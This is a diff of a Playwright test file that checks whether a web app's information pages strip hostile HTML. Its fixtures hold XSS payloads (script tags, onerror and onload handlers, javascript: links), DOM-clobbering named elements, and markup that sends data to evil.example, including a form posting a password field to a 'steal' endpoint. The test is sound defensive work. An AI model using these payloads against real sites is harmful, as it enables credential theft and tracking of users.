@@ -45,7 +45,7 @@ test.describe('information pages', () => {
             subtitle: '',
             content:
               '<p>Kept text</p><script>window.__ran = "script"</script>' +
-              '<img src="nowhere.png" alt="broken" onerror="window.__ran = \'onerror\'">' +
+              '<img src="images/nowhere.png" alt="broken" onerror="window.__ran = \'onerror\'">' +
               '<a href="javascript:window.__ran = \'link\'">a link</a><svg><circle onload="window.__ran = \'svg\'" r="2"/></svg>',
           },
         ],
@@ -63,5 +63,75 @@ test.describe('information pages', () => {
     await page.getByText('a link').click();
     await expect(page.getByText('Kept text')).toBeVisible();
     expect(await ran()).toBeUndefined();
+  });
+
+  test('a hostile page is inert: no styles, forms, outside pictures or named elements', async ({
+    page,
+    server,
+  }) => {
+    const dot =
+      'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';
+    await server.script('/api/v2/information/', {
+      status: 200,
+      body: {
+        results: [
+          {
+            id: 42,
+            title: 'Hostile markup',
+            subtitle: '',
+            content:
+              '<p id="__pwned">Kept text</p>' +
+              '<style>@import url(https://evil.example/a.css); .info-page { background: url(https://evil.example/bg.png) }</style>' +
+              '<form action="https://evil.example/steal" name="AppDialog"><input name="password"><button>Send</button></form>' +
+              '<img src="https://evil.example/track.png" alt="outside">' +
+              '<img src="/media/uploads/five-moments.svg" alt="own picture" width="80">' +
+              `<img name="__pwned2" src="${dot}" alt="inline picture">` +
+              '<a href="https://who.example.org/" id="clobber" class="x">a link</a>' +
+              '<table><tbody><tr><td style="background:url(https://evil.example/td.png)">cell</td></tr></tbody></table>',
+          },
+        ],
+      },
+    });
+    const outside: string[] = [];
+    page.on('request', (request) => {
+      if (request.url().includes('evil.example')) outside.push(request.url());
+    });
+    await page.addInitScript(() => {
+      const seen: string[] = [];
+      (window as unknown as { __violations: string[] }).__violations = seen;
+      document.addEventListener('securitypolicyviolation', (e) =>
+        seen.push(`${e.violatedDirective} ${e.blockedURI}`),
+      );
+    });
+    await signedIn(page, server.url, DEMO.single);
+    await new SetupPage(page).start();
+    await page.evaluate(() => (location.hash = '#/info/42/11'));
+    await expect(page.getByText('Kept text')).toBeVisible();
+
+    const content = page.locator('.info-page__content');
+    expect(await content.evaluate((el) => el.innerHTML)).toBe(
+      '<p>Kept text</p>Send<img src="images/five-moments.svg" alt="own picture" width="80">' +
+        `<img src="${dot}" alt="inline picture"><a href="https://who.example.org/">a link</a>` +
+        '<table><tbody><tr><td>cell</td></tr></tbody></table>',
+    );
+    const own = page.getByRole('img', { name: 'own picture' });
+    await expect.poll(() => own.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
+    const globals = await page.evaluate(() =>
+      ['__pwned', '__pwned2', 'clobber'].filter((name) => name in window),
+    );
+    expect(globals).toEqual([]);
+    expect(await page.evaluate(() => typeof (window as unknown as { AppDialog?: unknown }).AppDialog)).toBe(
+      'undefined',
+    );
+    expect(await page.locator('.info-page').evaluate((el) => getComputedStyle(el).backgroundImage)).toBe(
+      'none',
+    );
+    expect(outside).toEqual([]);
+    // The sanitiser's parse meets the policy first: the page's inline styles are refused there
+    // before they are dropped. Nothing else may be refused: no picture, connection or script.
+    const violations = await page.evaluate(
+      () => (window as unknown as { __violations: string[] }).__violations,
+    );
+    expect(violations.filter((v) => !/^style-src-(elem|attr) inline$/.test(v))).toEqual([]);
   });
 });
